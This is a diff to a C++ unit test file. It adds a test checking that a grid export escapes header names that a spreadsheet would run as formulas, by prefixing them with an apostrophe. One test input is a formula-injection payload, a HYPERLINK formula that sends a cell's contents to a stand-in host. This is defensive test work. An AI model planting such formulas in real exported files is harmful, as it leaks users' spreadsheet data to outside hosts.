@@ -329,6 +329,31 @@ TEST(GridExport, WritesEveryCellButTheRowNumberEachWithATabAndCrLf)
     EXPECT_EQ(SaveGridAsText(dir.filePath(QStringLiteral("no/such/folder/t.xls")), model), -1);
 }
 
+// A name a spreadsheet would run as a formula goes out as text; the numbers, negative
+// ones too, stay as they are.
+TEST(GridExport, HeaderCellsThatASpreadsheetWouldRunAreWrittenAsText)
+{
+    TGlobalsScope scope;
+    QTemporaryDir dir;
+    TGridModel model;
+    model.SetColumns(
+        {{QStringLiteral("=HYPERLINK(\"http://x.test/?\"&B3)"), QStringLiteral("0.00"), QStringLiteral("A"), false},
+         {QStringLiteral("-a"), QStringLiteral("0.0"), QStringLiteral("B"), false},
+         {QStringLiteral("@b"), QStringLiteral("0.0"), QStringLiteral("C"), false},
+         {QStringLiteral("+c"), QStringLiteral("0.0"), QStringLiteral("D"), false},
+         {QStringLiteral("d-e"), QStringLiteral("0.0"), QStringLiteral("E"), false}},
+        false);
+    model.Append({{0.5, -1.0, -2.0, 3.0, -4.0, 5.0}});
+    const QString path = dir.filePath(QStringLiteral("t.xls"));
+    ASSERT_EQ(SaveGridAsText(path, model), 1);
+    QFile file(path);
+    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
+    EXPECT_EQ(file.readAll(),
+              QByteArray("\xEF\xBB\xBF") +
+                  QStringLiteral("时间\t'=HYPERLINK(\"http://x.test/?\"&B3)\t'-a\t'@b\t'+c\td-e\t\r\n").toUtf8() +
+                  QByteArray("0.5000\t-1.00\t-2.0\t3.0\t-4.0\t5.0\t\r\n"));
+}
+
 TEST(GridExport, AFailedSaveShowsTheSaveErrorAndASavedOneTheRowCount)
 {
     TGlobalsScope scope;
